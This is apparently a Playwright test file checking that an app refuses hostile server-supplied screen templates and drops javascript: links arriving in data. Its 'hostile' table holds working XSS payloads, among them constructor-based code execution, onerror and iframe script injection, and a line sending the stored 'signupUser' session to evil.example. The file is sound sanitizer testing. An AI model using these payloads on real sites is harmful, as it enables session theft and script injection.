/*
 * Feeds the app server screens with chosen markup and checks what it draws, refuses and requests.
 * The browser's screen requests are answered by a route handler that picks the markup by id, while
 * listeners gather dialogs, foreign requests and refusal lines into one shared object. Both must
 * be set up before the app opens, because the first screen is requested during that opening.
 */
import type { Page } from 'playwright-core';
import { expect } from 'vitest';
import config from '../config/deployment.json';
import { baseUrl, openApp, test } from './journey';

/**
 * The last segment comes back as the `id` query parameter of the screen request, which is how a
 * test selects its markup.
 */
const screenPath = (id: string) =>
  `#/nav/widget/advance-form/getFormListView/${config.tokens['advance-form-tracking']}/${id}`;

const REFUSED = 'این صفحه محتوای ناامن دارد و نمایش داده نمی‌شود';

/** Each would run a script, read the session or load from another site if it were drawn. */
const hostile: Record<string, string> = {
  globals: `<ion-content><p>{{ typeof window }}</p><img src="https://evil.example/a.png"></ion-content>`,
  constructor: `<ion-content><p>{{ ''.constructor.constructor('alert(document.domain)')() }}</p></ion-content>`,
  session: `<ion-content><img :src="'https://evil.example/?t=' + localStorage.getItem('signupUser')"></ion-content>`,
  onerror: `<ion-content><img src="https://evil.example/b.png" onerror="alert(1)"></ion-content>`,
  iframe: `<ion-content><iframe srcdoc="<script>parent.alert(1)</script>"></iframe></ion-content>`,
  vhtml: `<ion-content><div v-html="'<img src=x onerror=alert(1)>'"></div></ion-content>`,
  link: `<ion-content><a id="run" href="javascript:alert(1)">باز کن</a></ion-content>`,
  event: `<ion-content><button id="run" @click="$event.view.alert(1)">باز کن</button></ion-content>`,
};

/** Answers every screen request with a screen for the form-tracking view model and the given markup. */
async function serveScreens(page: Page, markup: (id: string) => string, seed: Record<string, unknown> = {}) {
  // `seed` travels beside the template and supplies the values its expressions read, such as
  // `trackingCode` in the last test.
  await page.route('**/api/v1/screens/**', (route) => {
    const id = new URL(route.request().url()).searchParams.get('id') ?? '';
    return route.fulfill({
      status: 200,
      contentType: 'application/json',
      body: JSON.stringify({
        success: true,
        payload: { controller: 'advanceFormListCtrl', seed, template: markup(id), title: 'پیگیری فرم' },
      }),
    });
  });
}

/** Dialogs opened, requests to any other origin, and the console's refusal lines. */
function watch(page: Page) {
  const seen = { dialogs: [] as string[], foreign: [] as string[], refusals: [] as string[] };
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message());
    // Once a dialog listener exists, Playwright leaves the dialog to it; an unanswered one would
    // block the page and hang the test.
    void dialog.dismiss();
  });
  page.on('request', (req) => {
    if (new URL(req.url()).origin !== new URL(baseUrl).origin) seen.foreign.push(req.url());
  });
  page.on('console', (msg) => {
    // Only the reason in parentheses is kept: "server screen refused (v-html)" is stored as
    // "v-html".
    const m = /^server screen refused \(([a-z-]+)\)/.exec(msg.text());
    if (m) seen.refusals.push(m[1]!);
  });
  return seen;
}

test('a hostile server screen is refused with a notice, runs nothing and loads nothing', async ({ page }) => {
  const seen = watch(page);
  await serveScreens(page, (id) => hostile[id] ?? '');
  const ids = Object.keys(hostile);
  await openApp(page, screenPath(ids[0]!));
  for (const [i, id] of ids.entries()) {
    // The first screen came with the opening of the app. The others are reached by hash alone, so
    // the same document and the same `seen` lists serve all of them.
    if (i > 0) await page.evaluate((hash) => (location.hash = hash), screenPath(id));
    // Refusals add up, so the third screen must bring the count to exactly 3. Waiting for it also
    // keeps the reasons in step with the ids.
    await expect.poll(() => seen.refusals.length, { message: id }).toBe(i + 1);
    await page.locator('[role="alert"]:visible', { hasText: REFUSED }).first().waitFor();
    // The `link` and `event` samples carry this id; finding it would mean that refused markup was
    // drawn.
    expect(await page.locator('#run').count(), id).toBe(0);
  }
  // One reason for each sample, in the order of the keys of `hostile`. A sample that is added or
  // moved needs its reason at the same place here.
  expect(seen.refusals).toEqual([
    'name',
    'member',
    'name',
    'event-attribute',
    'element',
    'v-html',
    'address',
    'event-object',
  ]);
  expect(seen.dialogs).toEqual([]);
  expect(seen.foreign).toEqual([]);
});

test('an address that arrives with the data is left out of the link', async ({ page }) => {
  const seen = watch(page);
  await serveScreens(
    page,
    () => `<ion-content><a id="run" :href="trackingCode">{{ trackingCode.length }}</a></ion-content>`,
    { trackingCode: 'javascript:alert(1)' },
  );
  await openApp(page, screenPath('data'));
  const link = page.locator('#run');
  // "javascript:" has 11 characters and "alert(1)" has 8, so 19 shows that the value did reach the
  // screen while the link went without it.
  await expect.poll(() => link.innerText()).toBe('19');
  // Null means that the attribute is absent, not just empty.
  expect(await link.getAttribute('href')).toBeNull();
  await link.click();
  expect(seen.dialogs).toEqual([]);
  // The template itself is acceptable, so the screen is drawn and no refusal is logged; only the
  // bound value is dropped.
  expect(seen.refusals).toEqual([]);
});
